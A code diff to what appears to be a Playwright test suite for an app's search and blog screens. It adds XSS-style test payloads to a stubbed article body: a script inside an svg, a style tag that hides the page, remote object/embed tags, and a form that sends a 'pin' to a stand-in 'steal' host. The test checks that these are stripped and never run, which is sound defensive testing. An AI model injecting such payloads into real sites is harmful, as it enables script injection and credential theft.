@@ -28,11 +28,19 @@ async function openBlog(page: Page) {
   await page.getByTestId('blogs-screen').waitFor();
 }
 
+async function fresh(): Promise<void> {
+  await standin.reset();
+  // No offer: its dialog would cover the pages under test.
+  for (const lang of ['en', 'pt']) {
+    await standin.script({ method: 'GET', path: `/api/v1/${lang}/Offer`, status: 204, times: 1_000 });
+  }
+}
+
 /** Types one character at a time, as a player does. */
 const type = (page: Page, text: string) => page.getByRole('searchbox').pressSequentially(text, { delay: 50 });
 
 describe('search', () => {
-  beforeEach(() => standin.reset());
+  beforeEach(fresh);
   afterAll(() => closeBrowser());
 
   it('sends nothing for two characters and one request about a second after the third', async () => {
@@ -112,7 +120,7 @@ describe('search', () => {
 });
 
 describe('blog', () => {
-  beforeEach(() => standin.reset());
+  beforeEach(fresh);
   afterAll(() => closeBrowser());
 
   it('lists the top article first, opens an article, a related one, and goes back through both', async () => {
@@ -191,16 +199,25 @@ describe('blog', () => {
         id: 9,
         mediaID: 709,
         title: 'Links',
-        bigDescription: '<p><a href="https://example.invalid/rules">Read the rules</a></p>',
+        bigDescription:
+          '<style>.main-screen { display: none }</style>' +
+          '<form action="https://example.invalid/steal"><input name="pin"><button>Send</button></form>' +
+          '<object data="https://example.invalid/x.swf"></object><embed src="https://example.invalid/x.swf">' +
+          '<svg><script>window.__blogPwned = "svg"</script></svg>' +
+          '<p><a href="https://example.invalid/rules">Read the rules</a></p>',
       },
     });
     await context.route('https://example.invalid/**', (r) => r.fulfill({ body: 'rules' }));
     await page.getByRole('button', { name: 'New studios in the lobby' }).click();
+    const links = topPage(page).getByTestId('blog-description');
+    await links.getByText('Read the rules').waitFor();
+    expect(await links.locator('script, form, style, object, embed').count()).toBe(0);
+    expect(await page.getByTestId('main-screen').isVisible()).toBe(true);
     const popup = context.waitForEvent('page');
     await topPage(page).getByText('Read the rules').click();
     expect((await popup).url()).toContain('https://example.invalid/rules');
     expect(page.url()).toBe(before);
-    expect(await page.getByTestId('main-screen').count()).toBe(1);
+    expect(await page.evaluate(`window.__blogPwned`)).toBeUndefined();
     await context.close();
   });
 });
